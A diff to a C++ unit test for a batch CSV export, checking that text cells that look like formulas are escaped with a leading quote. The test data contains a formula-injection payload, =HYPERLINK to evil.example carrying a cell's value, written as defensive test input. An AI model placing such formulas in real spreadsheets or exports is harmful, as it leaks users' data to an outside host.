@@ -236,10 +236,11 @@ TEST(BatchRun, TextCellsOfTheCsvThatReadAsFormulasAreText)
     files::saveProjectPath((folder.folder() / "LABEL.DTA").string(), folder, project);
     const fs::path csv = folder.folder() / "csv";
     ASSERT_EQ(runBatchWith({"--csv", csv.string(), (folder.folder() / "LABEL.DTA").string()}).status, 0);
+    const std::string labels = fileContents(csv / "labels.csv");
+    EXPECT_NE(labels.find(",\"'=HYPERLINK(\"\"http://evil.example/?\"\"&D3)\"\r\n"), std::string::npos) << labels;
+    EXPECT_EQ(labels.find(",=HYPERLINK"), std::string::npos);
+    EXPECT_EQ(labels.find(",\"=HYPERLINK"), std::string::npos);
     const std::string rows = fileContents(csv / "periods.csv");
-    EXPECT_NE(rows.find(",\"'=HYPERLINK(\"\"http://evil.example/?\"\"&D3)\","), std::string::npos);
-    EXPECT_EQ(rows.find(",=HYPERLINK"), std::string::npos);
-    EXPECT_EQ(rows.find(",\"=HYPERLINK"), std::string::npos);
     EXPECT_NE(rows.find(",-"), std::string::npos) << "a negative figure stays a number";
     EXPECT_EQ(rows.find(",'-"), std::string::npos);
 }
